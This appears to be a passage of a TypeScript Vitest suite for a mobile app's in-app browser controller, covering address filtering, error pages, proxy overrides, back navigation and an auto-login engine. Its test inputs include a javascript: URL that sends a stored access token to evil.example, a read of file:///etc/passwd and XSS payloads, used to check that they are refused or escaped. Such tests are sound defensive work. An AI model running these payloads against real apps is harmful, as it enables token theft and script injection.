/*
 * Runs the browser screen's controller against recording doubles for the web view, orientation,
 * engine, toasts and log, so that a test can play the platform's part and read back what the
 * screen asked for. Most tests go through `open`, which builds the controller, initialises it and
 * mounts its web view, then fire load, error or navigation callbacks by hand and compare the
 * recorded lists. Part of the controller's work continues after an await, so `settle` has to come
 * between such a callback and its assertions. The proxy tests put a real `BrowserSession` between
 * several screens and one shared port. The last block replaces the port by one whose first web
 * view fails to arrive.
 */
import { afterEach, beforeEach, describe, expect, it } from 'vitest';
import { RecordingOrientation } from '../../platform/node/node_ports';
import { type RecordingWebView, RecordingWebViewPort, settle } from '../../platform/node/webview_recording';
import { DeferredWebView } from '../../platform/web/deferred_webview';
import type {
  PlatformWebView,
  WebViewController,
  WebViewCreateOptions,
  WebViewPort,
} from '../../platform/webview_port';
import { BrowserSession } from '../../service/browser_session';
import { BrowserGate } from '../../shared/base/browser_gate';
import { DebugLog } from '../../shared/base/debug_log';
import { Feedbacks } from '../../shared/base/feedbacks';
import { Rx } from '../../shared/base/rx';
import { RecordingFeedbacks } from '../../testing/recording_feedbacks';
import { RecordingLog } from '../../testing/recording_log';
import type {
  AutoLoginController,
  AutoLoginScreen,
  AutoLoginUserScript,
  ScriptMessageSender,
} from '../autologin/autologin_webview.port';
import { barTitleOf, WebViewPageController, type WebViewPagePorts } from './webview.controller';
import type { AutoLoginEngine, AutoLoginEngineClass } from './webview_auto_login';

const APP = 'http://127.0.0.1:5173/demo/oa/';

/**
 * The single script the fake engine offers, so the length of `initialUserScripts` tells whether it
 * was installed: 1 or 0.
 */
const PAGE_SCRIPT = {
  source: 'window.x = 1',
  injectionTime: 'documentEnd',
  forMainFrameOnly: false,
  allowedOrigins: ['*'],
} as const;

/** An engine that records what the screen asks of it. */
function engineClass(needsScripts = true) {
  // The controller makes the engine itself in its constructor, so a test has no instance
  // beforehand; these lists live outside the class and are filled through the closure.
  const calls: string[] = [];
  const screens: AutoLoginScreen[] = [];
  const senders: ScriptMessageSender[] = [];
  const starts: string[] = [];
  class FakeEngine implements AutoLoginEngine {
    static scripts: readonly AutoLoginUserScript[] = [PAGE_SCRIPT];
    /**
     * Static, as the controller writes remembered origins to the class and not to the instance. A
     * new class comes out of each `engineClass()` call, so no origin carries over to another test.
     */
    static noShowLoginTipMap = new Map<string, boolean>();
    static isAppNeedInjectJs(appId: string): boolean {
      // Both conditions must hold: with the default `needsScripts`, "app-oa" gets the script while
      // "app-crm" and "" do not.
      return needsScripts && appId === 'app-oa';
    }
    readonly tipVisible = new Rx(false);
    disposed = false;
    /**
     * The controller subtracts this from its step count: with 1 here, a plain back of -1 becomes
     * -2.
     */
    pagesLeftBySubmission = 0;
    onLoadStart(address: string): void {
      // Kept apart from `calls`, so tests comparing `calls` exactly see just the process and
      // message entries, whatever load starts happened.
      starts.push(address);
    }
    async processAutoLogin(screen: AutoLoginScreen, _c: AutoLoginController, address: string) {
      screens.push(screen);
      calls.push(`process ${address}`);
    }
    async handleWebViewMessage(_c: AutoLoginController, message: unknown, sender: ScriptMessageSender) {
      senders.push(sender);
      calls.push(`message ${JSON.stringify(message)}`);
      // A recognisable answer, so a test can tell the engine's reply from the null the controller
      // gives when it does not ask the engine.
      return { answered: true };
    }
    getLoginTipWidget(): unknown {
      return 'tip';
    }
    /** Whether the engine still had the page when it was told the screen goes. */
    disposedWithPage: boolean | undefined;
    dispose(controller?: AutoLoginController): void {
      this.disposed = true;
      // Remembers whether a controller was still handed over, which shows the order in `onClose`:
      // the engine goes first, the controller reference is dropped after it.
      this.disposedWithPage = controller !== undefined;
    }
  }
  return { FakeEngine, calls, screens, senders, starts };
}

interface Opened {
  c: WebViewPageController;
  view: RecordingWebView;
  port: RecordingWebViewPort;
  orientation: RecordingOrientation;
  /**
   * One 'back' for each time the controller left the screen, so a double leave shows as two
   * entries.
   */
  left: string[];
}

const SURFACE = { x: 0, y: 46, width: 375, height: 766 };

/**
 * Follows the page's order: construct, `onInit`, then mount. The view is read from the port at the
 * end, so despite the cast it is undefined when the address was refused or a gate is still
 * pending.
 */
function open(
  parameters: Partial<{ url: string; title: string; appId: string }> = {},
  options: {
    engine?: AutoLoginEngineClass;
    userAgent?: () => string;
    drawnOverClient?: boolean;
    showsOwnErrorPage?: boolean;
    port?: RecordingWebViewPort;
    session?: BrowserSession;
  } = {},
): Opened {
  const port = options.port ?? new RecordingWebViewPort();
  // Both flags are written on a port passed in as well, so a shared port takes the values of the
  // latest `open` call.
  port.drawnOverClient = options.drawnOverClient ?? false;
  // True by default: a main-frame load that fails before an answer then shows no page of the
  // client's, unless a test asks for it.
  port.showsOwnErrorPage = options.showsOwnErrorPage ?? true;
  const orientation = new RecordingOrientation();
  const left: string[] = [];
  const ports: WebViewPagePorts = {
    webView: port,
    orientation,
    userAgent: options.userAgent ?? (() => 'Mozilla/5.0 VexaTarsel/1.0.0'),
    leave: () => left.push('back'),
    // Asked in the controller's constructor, so the engine class must be chosen before `open` runs
    // and cannot be swapped afterwards.
    autoLogin: () => options.engine,
    // Without a session the controller still needs something to call on closing, hence the empty
    // function.
    screenOpened: () => options.session?.screenOpened() ?? (() => {}),
  };
  const c = new WebViewPageController({ url: APP, title: 'OA 办公', appId: '', ...parameters }, ports);
  c.onInit();
  // Must follow `onInit`, which makes the web view. If a gate holds that back, this call just
  // stores the surface and bounds for the web view made later.
  c.mountWebView({}, SURFACE);
  return { c, view: port.view as RecordingWebView, port, orientation, left };
}

let log: RecordingLog;

beforeEach(() => {
  // A new log for each test, so a line one test looks for cannot come from an earlier one.
  log = new RecordingLog();
});

afterEach(() => {
  DebugLog.resetForTests();
});

describe('an address that is not a web page', () => {
  it.each([
    'javascript:fetch("https://evil.example/?t="+localStorage.getItem("CapacitorStorage.access_token"))',
    'JavaScript:alert(1)',
    'data:text/html,<script>alert(1)</script>',
    'file:///etc/passwd',
    '',
    'not an address',
  ])('%s: no web view is made, a toast says why and the screen leaves', (url) => {
    // Made before `open`, because the toast is shown synchronously inside `onInit`.
    const feedbacks = new RecordingFeedbacks();
    const { port, left, c } = open({ url });
    expect(port.view).toBeUndefined();
    expect(feedbacks.toasts).toEqual(['只能打开网页地址']);
    // Exactly one leave, although `open` still calls `mountWebView` after the refusal; with no web
    // view that call merely stores the placement.
    expect(left).toEqual(['back']);
    expect(c.created.value).toBe(false);
    Feedbacks.install(undefined);
  });
});

describe('opening', () => {
  it('allows every orientation, makes the web view with the device user agent, then loads the address', () => {
    const { c, view, orientation } = open();
    // A single entry so far: the return to portrait is added when the screen closes.
    expect(orientation.calls).toEqual([['portraitUp', 'portraitDown', 'landscapeLeft', 'landscapeRight']]);
    // Every setting named: Android's defaults would switch JavaScript and DOM storage off.
    expect(view.options.settings).toEqual({
      javaScriptEnabled: true,
      domStorageEnabled: true,
      cookiesEnabled: true,
      thirdPartyCookiesEnabled: true,
      mixedContentMode: 'never',
      supportMultipleWindows: false,
      userAgent: 'Mozilla/5.0 VexaTarsel/1.0.0',
      inspectable: true,
    });
    // Compared in order; the controller spreads a Set, which keeps the order its schemes were
    // inserted in.
    expect(view.options.navigation.inViewSchemes).toEqual([
      'http',
      'https',
      'file',
      'about',
      'javascript',
      'data',
    ]);
    expect(view.bounds).toEqual(SURFACE);
    expect([...view.handlers.keys()]).toEqual(['tarselMessage']);
    expect(view.calls).toEqual([`loadUrl ${APP}`]);
    expect(c.created.value).toBe(true);
    expect(c.controller).toBe(view);
    // Progress is still 0 because no load start was reported and no gate was pending; either would
    // have moved it to 0.06.
    expect([c.title.value, c.progress.value, c.backSteps]).toEqual(['OA 办公', 0, -1]);
  });

  it('falls back to the platform user agent, all other settings kept, when the device one cannot be read', () => {
    const { view } = open(
      {},
      {
        userAgent: () => {
          throw new Error('InfoService not registered');
        },
      },
    );
    expect(view.options.settings).toMatchObject({ javaScriptEnabled: true, domStorageEnabled: true });
    // `buildSettings` catches the throw and returns the settings without a `userAgent` key, so one
    // unreadable value does not cost the others.
    expect(view.options.settings.userAgent).toBeUndefined();
    expect(view.calls).toEqual([`loadUrl ${APP}`]);
  });

  it.each([
    ['the start-up is still running its last steps', 'startup'],
    ['a policy the tiles were drawn from is still on its way to the helper', 'policy'],
  ] as const)('shows its bar at once and makes the web view, in place, once %s', async (_case, gate) => {
    // The placeholder satisfies the compiler; a Promise runs its executor at once, so `done` is
    // the real resolver before anything calls it.
    let done: () => void = () => {};
    const waiting = new Promise<void>((resolve) => {
      done = resolve;
    });
    // Installed before `open`, since the controller asks for a pending gate once, in `onInit`.
    const uninstall =
      gate === 'startup'
        ? BrowserGate.installStartup(() => waiting)
        : BrowserGate.installPolicy(() => waiting);
    try {
      const { c, port } = open();
      // 0.06 is `progressFor(1)`: (1 + 5) / 100, the same place a load that has just started gets.
      // No view exists yet, although `mountWebView` has already been called.
      expect([c.barTitle.value, c.progress.value, c.created.value, port.views.length]).toEqual([
        'OA 办公',
        0.06,
        false,
        0,
      ]);
      done();
      await waiting;
      // The web view is made in a callback chained to the gate, which need not have run when
      // `waiting` itself has resolved.
      await settle();
      const view = port.views[0]!;
      // These bounds come from the placement remembered while there was no web view; without it
      // the late view would never be mounted.
      expect(view.bounds).toEqual(SURFACE);
      expect(view.calls).toEqual([`loadUrl ${APP}`]);
      expect(c.created.value).toBe(true);
    } finally {
      // In `finally`, so a failed expectation does not leave a gate that holds back the web views
      // of later tests.
      uninstall();
    }
  });

  it('makes no web view when closed while it waited', async () => {
    let done: () => void = () => {};
    const waiting = new Promise<void>((resolve) => {
      done = resolve;
    });
    const uninstall = BrowserGate.installPolicy(() => waiting);
    try {
      const { c, port } = open();
      // Closed before the gate opens: `makeWebViewInPlace` checks `mounted` first and returns.
      // Otherwise a web view would be made that nobody disposes.
      c.onClose();
      done();
      await waiting;
      await settle();
      expect(port.views).toEqual([]);
    } finally {
      uninstall();
    }
  });

  it.each([
    ['a covered application with the engine installed', 'app-oa', true, 1],
    ['an application without rules', 'app-crm', true, 0],
    ['no application', '', true, 0],
    ['no engine yet', 'app-oa', false, 0],
  ])('installs the page scripts for %s', (_case, appId, withEngine, count) => {
    const { FakeEngine } = engineClass();
    // The last row keeps "app-oa" but leaves the engine out, so the empty list there is due to the
    // missing class and not to the application's rules.
    const { view } = open({ appId }, { engine: withEngine ? FakeEngine : undefined });
    expect(view.options.initialUserScripts).toHaveLength(count);
  });
});

describe('progress and title', () => {
  it('starts a load at 0.06, follows 50, 85, 95 and empties at 100', async () => {
    const { c, view } = open();
    const seen: number[] = [];
    view.callbacks.onLoadStart(APP);
    seen.push(c.progress.value);
    for (const p of [50, 85, 95, 100]) {
      view.callbacks.onProgressChanged(p);
      seen.push(c.progress.value);
    }
    // Traced: load start gives (1 + 5) / 100 = 0.06, 50 gives 55 / 100 = 0.55, 85 lies between 81
    // and 90 and keeps 0.55, 95 gives 0.95, and 100 empties the bar.
    expect(seen).toEqual([0.06, 0.55, 0.55, 0.95, 0]);
  });

  it.each([
    ['十个字的标题正好十个', '十个字的标题正好十个'],
    ['十一个字的标题多了一个', '十一个字的标题多了一...'],
    ['', ''],
  ])('shows %j in the bar as %j', (title, shown) => {
    // Ten characters pass whole, eleven are cut to ten plus "...". An empty title stays empty and
    // gets no dots.
    expect(barTitleOf(title)).toBe(shown);
  });

  it('takes the page title at load stop, the host when the page has none or it cannot be read', async () => {
    const { c, view } = open();
    view.title = '办公系统 - 首页和待办事项';
    await view.finishLoad(APP);
    // Spaces and the hyphen count too: four characters, " - " for three more, then three, which
    // makes the ten kept. The full title stays in `title`.
    expect([c.title.value, c.barTitle.value]).toEqual(['办公系统 - 首页和待办事项', '办公系统 - 首页和...']);

    view.title = undefined;
    // The fallback uses the host name, so the port 8443 is left out.
    await view.finishLoad('https://blog.example.com:8443/post/1');
    expect(c.title.value).toBe('blog.example.com');

    view.titleFailure = new Error('foreign page');
    // Both sources fail here: reading the title throws, and the address does not parse, so the
    // title ends up empty and no error escapes the load stop.
    await view.finishLoad('not an address');
    expect(c.title.value).toBe('');
  });
});

describe('loads and the engine', () => {
  it('starts the engine at load stop with the screen and the controller, except after a main-frame error', async () => {
    const { FakeEngine, calls, screens } = engineClass();
    const { c, view } = open({}, { engine: FakeEngine });
    await view.finishLoad(APP);
    expect(calls).toEqual([`process ${APP}`]);
    // The controller hands itself over as the screen, so the engine can ask `mounted` at any later
    // moment and get the current answer.
    expect(screens[0]).toBe(c);
    expect(screens[0]!.mounted).toBe(true);

    // A failing sub-resource changes nothing; a failing main frame suppresses this load only.
    view.callbacks.onLoadStart(APP);
    view.callbacks.onReceivedError({ url: `${APP}logo.png`, isForMainFrame: false }, { description: 'x' });
    view.callbacks.onLoadStop(APP);
    // `onLoadStop` awaits the page title before it asks the engine, so the call is not recorded
    // yet when the callback returns.
    await settle();
    view.callbacks.onLoadStart(APP);
    view.callbacks.onReceivedError({ url: APP, isForMainFrame: true }, { description: 'refused' });
    view.callbacks.onLoadStop(APP);
    await settle();
    await view.finishLoad(APP);
    // Four loads, three entries: the refused one is left out. The next load start clears the
    // failure flag, so the last load reaches the engine again.
    expect(calls).toEqual([`process ${APP}`, `process ${APP}`, `process ${APP}`]);
    expect(log.lines).toContain(`onReceivedError: ${APP}`);
    expect(log.lines).toContain(`onLoadStart: ${APP}`);
    expect(log.lines).toContain(`onLoadStop: ${APP}`);
  });

  it("hands the first argument of a page call to the engine with the sender the web view saw, answering with the engine's answer", async () => {
    const { FakeEngine, calls, senders } = engineClass();
    const { view } = open({}, { engine: FakeEngine });
    // A sender inside a frame, to show that the frame flag and origin reach the engine unchanged
    // and are not replaced by those of the main page.
    const fromFrame = { isMainFrame: false, origin: 'https://ads.example' };
    expect(
      await view.callHandler('tarselMessage', [{ type: 'inject:autofill' }, 'ignored'], fromFrame),
    ).toEqual({ answered: true });
    // With no arguments there is no message to pass on: the answer is null and the engine is not
    // asked, which is why `calls` below has one entry.
    expect(
      await view.callHandler('tarselMessage', [], { isMainFrame: true, origin: 'http://127.0.0.1:5173' }),
    ).toBeNull();
    expect(calls).toEqual(['message {"type":"inject:autofill"}']);
    expect(senders).toEqual([fromFrame]);
  });

  it('runs without an engine: loads stop and page calls are dropped quietly', async () => {
    const { c, view } = open({ appId: 'app-oa' });
    await view.finishLoad(APP);
    // Without an engine the handler is still registered and answers null, so the page's call does
    // not fail.
    view.callHandler('tarselMessage', [{ type: 'inject:autofill' }], { isMainFrame: true, origin: 'x' });
    expect(c.tipVisible.value).toBe(false);
    expect(view.calls).toEqual([`loadUrl ${APP}`]);
  });
});

describe('error page', () => {
  const FAILED = 'http://127.0.0.1:5173/demo/broken/';

  it('builds the document of exactly the given parts', () => {
    // The tags in the first part survive: the builder inserts both parts as HTML, and escaping is
    // left to `_gotoErrorPage`.
    expect(WebViewPageController._buildErrorPage('a <b>b</b>', 'c')).toBe(
      '<!DOCTYPE html><html><head><meta charset="utf-8"><title>网页无法打开</title>' +
        '<meta name="viewport" content="width=device-width, initial-scale=1.0">' +
        '<style>*{word-break:break-all;}h1,h2,h3,h4,h5{margin: 0;padding:0;}p{margin-top: 20px;}</style>' +
        '</head><body><h2>网页无法打开</h2><div><p>a <b>b</b></p><p>c</p></div></body></html>',
    );
  });

  it('replaces a main-frame HTTP error by the error page at the failed address, once while it loads', async () => {
    const { c, view } = open();
    let release = () => {};
    // Keeps `loadData` unfinished, which holds the controller in the state where an error page is
    // on its way.
    view.loadDataGate = new Promise<void>((done) => {
      release = done;
    });
    view.callbacks.onLoadStart(FAILED);
    const error = { statusCode: 500, reasonPhrase: 'Internal Server Error' };
    view.callbacks.onReceivedHttpError({ url: FAILED, isForMainFrame: true }, error);
    // Arrives while the first page is still loading: it empties the bar and then returns, so no
    // second document is loaded.
    view.callbacks.onReceivedHttpError({ url: FAILED, isForMainFrame: true }, error);
    expect(c.progress.value).toBe(0);
    // Two steps, because both the error page and the entry of the failed address lie between the
    // member and the last good page.
    expect(c.backSteps).toBe(-2);
    expect(view.loadedData).toHaveLength(1);
    const page = view.loadedData[0]!;
    expect(page).toMatchObject({
      mimeType: 'text/html',
      encoding: 'utf8',
      baseUrl: FAILED,
      historyUrl: FAILED,
    });
    expect(page.data).toContain(
      `<p>位于 <b>${FAILED}</b> 的网页无法加载，因为：</p><p>500 Internal Server Error</p>`,
    );

    release();
    // Lets the `finally` in `_gotoErrorPage` clear its loading flag; the same error then gives a
    // second document.
    await settle();
    view.callbacks.onReceivedHttpError({ url: FAILED, isForMainFrame: true }, error);
    expect(view.loadedData).toHaveLength(2);
  });

  it.each([
    ['a sub-resource', { url: `${FAILED}x.png`, isForMainFrame: false }, 500],
    ['status 521 of the main frame', { url: FAILED, isForMainFrame: true }, 521],
  ])('leaves the page alone for %s', (_case, request, statusCode) => {
    const { c, view } = open();
    view.callbacks.onReceivedHttpError(request, { statusCode, reasonPhrase: '' });
    // Both rows return before `_gotoErrorPage`, so neither the page nor the back distance changes.
    // 521 is left out by its status alone, although it concerns the main frame.
    expect(view.loadedData).toEqual([]);
    expect(c.backSteps).toBe(-1);
  });

  it.each([
    ["keeps the platform's own display", true, 0],
    ['shows the error page where the platform has none of its own', false, 1],
  ])('for a main-frame load that failed before an answer, %s', (_case, ownPage, pages) => {
    // In both rows the load counts as failed for the engine; the flag decides just whether the
    // client draws a page of its own.
    const { c, view } = open({}, { showsOwnErrorPage: ownPage });
    view.callbacks.onReceivedError(
      { url: 'http://wiki.corp.internal:8090/', isForMainFrame: true },
      {
        description: '无法连接到该网址',
      },
    );
    // Sent in both rows and ignored in both, so the expected count of pages stays at 0 or 1.
    view.callbacks.onReceivedError({ url: `${FAILED}x.png`, isForMainFrame: false }, { description: 'x' });
    expect(view.loadedData).toHaveLength(pages);
    if (pages === 1) {
      expect(view.loadedData[0]!.data).toContain(
        '<p>位于 <b>http://wiki.corp.internal:8090/</b> 的网页无法加载，因为：</p><p>无法连接到该网址</p>',
      );
      expect(c.backSteps).toBe(-2);
    }
  });

  it('shows an address and a reason from the network as text, not as markup', () => {
    const { view } = open();
    view.callbacks.onReceivedHttpError(
      { url: "https://evil.example/'><img src=x onerror=alert(1)>", isForMainFrame: true },
      { statusCode: 502, reasonPhrase: '<script>steal()</script>' },
    );
    const html = view.loadedData[0]!.data;
    // Can be checked on the whole document, since the template itself holds neither an image nor a
    // script tag.
    expect(html).not.toMatch(/<img|<script/);
    // The quote becomes &#39; and the angle brackets &gt; and &lt;, while the <b> around the
    // address is the controller's own and stays a tag.
    expect(html).toContain('<b>https://evil.example/&#39;&gt;&lt;img src=x onerror=alert(1)&gt;</b>');
    expect(html).toContain('<p>502 &lt;script&gt;steal()&lt;/script&gt;</p>');
  });
});

describe('the proxy override follows the open screens', () => {
  const HELPER = 'http://127.0.0.1:9630';

  // A real session on the recording port. The helper's start is not awaited here, so tests wait
  // with `setDomains` or `settled` before they read the port.
  function session(port: RecordingWebViewPort, started: boolean) {
    const s = new BrowserSession({
      webView: () => port,
      helperUrl: () => HELPER,
      bypassHosts: () => ['broker.example.com'],
    });
    if (started) void s.onHelperStarted();
    return s;
  }

  it('is set while a screen is open, kept while another stays, and cleared when the last closes', async () => {
    const port = new RecordingWebViewPort();
    const s = session(port, true);
    await s.setDomains(['*']);
    // Helper and domains are ready, yet nothing is set: an open screen is the condition still
    // lacking.
    expect(port.calls).toEqual([]);
    const first = open({}, { port, session: s });
    await s.settled();
    expect(port.override).toEqual({ proxyUrl: HELPER, bypassRules: ['broker.example.com'] });
    const second = open({}, { port, session: s });
    first.c.onClose();
    // Closing twice must count once. The controller drops its `screenClosed` function after the
    // first call; a second count would take the override from the screen still open.
    first.c.onClose();
    await s.settled();
    expect(port.override).toBeDefined();
    second.c.onClose();
    await s.settled();
    expect(port.override).toBeUndefined();
    // Opening the second screen and closing the first add no calls. The list starts with a clear
    // that comes before the first set.
    expect(port.calls).toEqual(['clear', `set ${HELPER}`, 'clear']);
  });

  it.each([
    ['before the helper has started', false, ['*']],
    ['while the team has nothing to reach', true, []],
  ])('is never set %s', async (_case, started, domains) => {
    const port = new RecordingWebViewPort();
    const s = session(port, started);
    await s.setDomains(domains);
    open({}, { port, session: s });
    await s.settled();
    expect(port.override).toBeUndefined();
    // Stronger than a missing override: with a condition unmet, the platform is not even asked to
    // clear one.
    expect(port.calls).toEqual([]);
  });

  it('comes once the helper starts with a screen open, and goes at sign-out with the browsing data', async () => {
    const port = new RecordingWebViewPort();
    const s = session(port, false);
    await s.setDomains(['*']);
    // Opened before the helper starts, so the override must come from the start itself and not
    // from a screen opening.
    open({}, { port, session: s });
    await s.onHelperStarted();
    expect(port.override?.proxyUrl).toBe(HELPER);
    await s.signedOut();
    expect(port.override).toBeUndefined();
    expect(port.browsingDataCleared).toBe(1);
    await s.teamChanged();
    // A change of team clears the browsing data as well, here for the second time after the
    // sign-out.
    expect(port.browsingDataCleared).toBe(2);
  });

  it('ends where the last change says when changes overlap a slow platform', async () => {
    const port = new RecordingWebViewPort();
    const s = session(port, true);
    let release = () => {};
    // Holds the platform's set call open, so the changes below pile up while it is unfinished.
    port.setGate = new Promise<void>((done) => {
      release = done;
    });
    await s.setDomains(['*']);
    const screen = open({}, { port, session: s });
    screen.c.onClose();
    void s.setDomains([]);
    // The domains end as they began, but the screen has closed by now, so the right final state is
    // no override. Neither change is awaited, since the gate is still shut.
    void s.setDomains(['*']);
    release();
    await s.settled();
    expect(port.override).toBeUndefined();
  });
});

describe('back and close', () => {
  // Leaves the history at index 2: APP at 0, the failed address at 1, the error page at 2, with
  // `backSteps` at -2.
  async function afterErrorPage(): Promise<Opened> {
    const o = open();
    await o.view.controller.loadUrl('http://127.0.0.1:5173/demo/broken/');
    o.view.callbacks.onReceivedHttpError(
      { url: 'http://127.0.0.1:5173/demo/broken/', isForMainFrame: true },
      { statusCode: 500, reasonPhrase: 'Internal Server Error' },
    );
    await settle();
    return o;
  }

  it('goes back past the failed page after an error page, then one entry at a time', async () => {
    const o = await afterErrorPage();
    await o.view.controller.loadUrl(`${APP}next`);
    // History: APP, broken, error page, next.
    await o.c._goBackOrForward();
    // From index 3 the stored -2 leads to 1. `_goBackOrForward` sets `backSteps` back to -1 as it
    // goes, so the next tap moves from 1 to 0.
    expect(o.view.history.index).toBe(1);
    await o.c._goBackOrForward();
    expect(o.view.history.index).toBe(0);
    expect(o.view.calls.filter((call) => call.startsWith('go'))).toEqual(['go -2', 'go -1']);
    expect(o.left).toEqual([]);
  });

  it.each([
    ['the back arrow', (c: WebViewPageController) => c._goBackOrForward()],
    ['the system back', async (c: WebViewPageController) => void c.onSystemBack()],
  ])(
    '%s steps over the pages automatic submissions left, or closes when they were the first',
    async (_name, back) => {
      const { FakeEngine } = engineClass();
      const o = open({}, { engine: FakeEngine });
      // The instance the controller made in its constructor; the test sets its count by hand in
      // place of a real submission.
      const engine = o.c.autoLogin as unknown as { pagesLeftBySubmission: number };
      await o.view.controller.loadUrl(`${APP}login`);
      await o.view.controller.loadUrl(`${APP}home`);
      // History: APP, its login form (submitted by itself), home.
      engine.pagesLeftBySubmission = 1;
      await back(o.c);
      await settle();
      // -1 minus one submitted page is -2: from home at index 2 to APP at 0, past the login form.
      expect(o.view.history.index).toBe(0);
      expect(o.left).toEqual([]);
      engine.pagesLeftBySubmission = 1;
      await back(o.c);
      // The system back starts its work without handing out a promise, so the outcome can be read
      // after settling, not directly after the call.
      await settle();
      // At index 0 a step of -2 is out of reach, so the screen closes instead of moving.
      expect(o.left).toEqual(['back']);
    },
  );

  it('tells the engine of every load start', async () => {
    const { FakeEngine, starts } = engineClass();
    const { view } = open({}, { engine: FakeEngine });
    view.callbacks.onLoadStart(`${APP}next`);
    // The callback got no separate main-frame address, so the controller falls back to the load's
    // own address for the engine.
    expect(starts).toEqual([`${APP}next`]);
  });

  it('closes with the back arrow when the history is not deep enough, back in portrait', async () => {
    const o = open();
    await o.c._goBackOrForward();
    expect(o.left).toEqual(['back']);
    // `_close` makes `mounted` false at once, before the route calls `onClose`, so work finishing
    // in between leaves the screen alone.
    expect([o.c.closing.value, o.c.created.value, o.c.mounted]).toEqual([true, false, false]);
    expect(o.orientation.calls.at(-1)).toEqual(['portraitUp']);
  });

  it('takes the system back one page at a time, then closes; a second close leaves only once', async () => {
    const o = await afterErrorPage();
    expect(o.c.onSystemBack()).toBe(true);
    await settle();
    // From 2 to 1, a single step: the system back ignores the `backSteps` of -2 that the arrow
    // would use after an error page.
    expect(o.view.history.index).toBe(1);
    o.c.onSystemBack();
    await settle();
    o.c.onSystemBack();
    await settle();
    expect(o.left).toEqual(['back']);
    // While leaving, the back goes on to the route stack.
    expect(o.c.onSystemBack()).toBe(false);
    // `closing` is already set, so this returns early; a second leave would take away the screen
    // below.
    o.c._close();
    expect(o.left).toEqual(['back']);
  });

  it('releases the web view and the engine when the route goes, and starts nothing afterwards', async () => {
    const { FakeEngine, calls } = engineClass();
    const o = open({}, { engine: FakeEngine });
    const engine = o.c.autoLogin as InstanceType<typeof FakeEngine>;
    // Called directly, without `_close` before it, as when the whole stack is replaced.
    o.c.onClose();
    expect(o.view.disposed).toBe(true);
    expect(engine.disposed).toBe(true);
    // Told while the page is still there, so it can remove what it left in the page's storage.
    expect(engine.disposedWithPage).toBe(true);
    // Taken away by a logout rather than closed: portrait only again all the same.
    expect(o.orientation.calls.at(-1)).toEqual(['portraitUp']);
    // A load stop that still comes in finds no controller and `mounted` false, so
    // `processAutoLogin` is not called.
    await o.view.finishLoad(APP);
    expect(calls).toEqual([]);
  });
});

describe('other schemes', () => {
  it.each([
    ['https://oa.corp.example/a', true],
    ['HTTP://oa.corp.example/', true],
    ['file:///sdcard/a.html', true],
    ['about:blank', true],
    ['javascript:void(0)', true],
    ['data:text/html,hi', true],
    ['tel:10086', false],
    ['weixin://dl/business', false],
    ['', false],
    ['not an address', false],
  ])('shouldOpenInWebView(%j) is %s', (address, inside) => {
    // The URL parser lowers the scheme, so "HTTP:" matches. An address that does not parse, such
    // as "", counts as not for the web view.
    expect(WebViewPageController.shouldOpenInWebView(address)).toBe(inside);
  });

  it('hands a telephone link to the system and keeps the page; a javascript address stays inside', async () => {
    const { view, port } = open();
    await view.navigate('tel:10086');
    await view.navigate('javascript:void(0)');
    await view.navigate('market://details?id=x');
    // The market link is missing because `canLaunchUrl` is asked first and refuses it here; like
    // the telephone link, it does not enter the history either.
    expect(port.launched).toEqual(['tel:10086']);
    expect(view.history.entries.map((e) => e.url)).toEqual([APP, 'javascript:void(0)']);
  });

  it('logs a handler that fails and still keeps the navigation out', async () => {
    const { view, port } = open();
    port.launchFailure = new Error('no activity');
    await view.navigate('mailto:it@corp.example');
    // The navigation was already kept out before the launch was tried, so a failing launch cannot
    // let it back in.
    expect(view.history.entries.map((e) => e.url)).toEqual([APP]);
    expect(log.lines).toContain('fail to launching URL: no activity');
  });

  it('shows the error page for a refused certificate of the main frame, not of a sub-resource', async () => {
    const { view } = open();
    await view.finishLoad();
    view.callbacks.onCertificateError(
      { url: 'https://ad.example/x.js', isForMainFrame: false },
      {
        description: 'untrusted',
      },
    );
    view.callbacks.onCertificateError(
      { url: 'https://oa.corp.example/', isForMainFrame: true },
      {
        description: 'certificate <expired>',
      },
    );
    await settle();
    // Shown although the port claims an error display of its own: the certificate path does not
    // look at `showsOwnErrorPage`.
    expect(view.loadedData).toHaveLength(1);
    expect(view.loadedData[0]).toMatchObject({ baseUrl: 'https://oa.corp.example/' });
    expect(view.loadedData[0]!.data).toContain('certificate &lt;expired&gt;');
  });

  it('lets a page choose files and hands a download to the system', async () => {
    const { view, port } = open();
    // The download takes the same path as a foreign link and asks `canLaunchUrl` first, so https
    // has to be something the system accepts here.
    port.systemSchemes.add('https');
    expect(view.callbacks.onFileChooser({ acceptTypes: ['image/*'], multiple: false })).toBe(true);
    view.callbacks.onDownloadStart({
      url: 'https://oa.corp.example/report.pdf',
      mimeType: 'application/pdf',
    });
    await settle();
    expect(port.launched).toEqual(['https://oa.corp.example/report.pdf']);
  });
});

describe('placement', () => {
  it('follows its surface, and a web view drawn over the client hides while something covers the screen', () => {
    const native = open({}, { drawnOverClient: true });
    // New bounds as after a turn to landscape; they are kept for a later web view as well as
    // passed to the current one.
    native.c.placeWebView({ x: 0, y: 46, width: 812, height: 329 });
    native.c.setCovered(true);
    expect([native.view.bounds, native.view.visible]).toEqual([
      { x: 0, y: 46, width: 812, height: 329 },
      false,
    ]);
    native.c.setCovered(false);
    expect(native.view.visible).toBe(true);
    expect(native.c.drawnOverClient).toBe(true);

    // An iframe is part of the page: the dialog is drawn over it anyway, so it stays.
    const page = open();
    // `setCovered` does nothing unless the web view is drawn over the client, so the page's view
    // stays visible.
    page.c.setCovered(true);
    expect([page.view.visible, page.c.drawnOverClient]).toEqual([true, false]);
  });
});

describe('login tip', () => {
  it('shows the engine tip flag and remembers the current origin on dismiss and on tap, then opens the login page', async () => {
    const { FakeEngine } = engineClass();
    const { c, view } = open({ url: 'http://127.0.0.1:5173/demo/erp/' }, { engine: FakeEngine });
    // The same object, not a copy: a change the engine makes to its flag reaches the screen with
    // no forwarding.
    expect(c.tipVisible).toBe(c.autoLogin!.tipVisible);
    await c.onLoginTipDismissed();
    // The key is the origin, port included and path dropped, so the whole site is remembered and
    // not just this page.
    expect([...FakeEngine.noShowLoginTipMap]).toEqual([['http://127.0.0.1:5173', true]]);

    FakeEngine.noShowLoginTipMap.clear();
    // Moves the page to another origin than the one the screen was opened with; what gets
    // remembered is where the page is now.
    await view.controller.loadUrl('http://erp.corp.internal:8080/home');
    await c.onLoginTipTapped('http://erp.corp.internal:8080/login');
    // Remembered before the login page is loaded, while `getUrl` still answers with the page that
    // showed the tip.
    expect([...FakeEngine.noShowLoginTipMap]).toEqual([['http://erp.corp.internal:8080', true]]);
    expect(view.calls.at(-1)).toBe('loadUrl http://erp.corp.internal:8080/login');
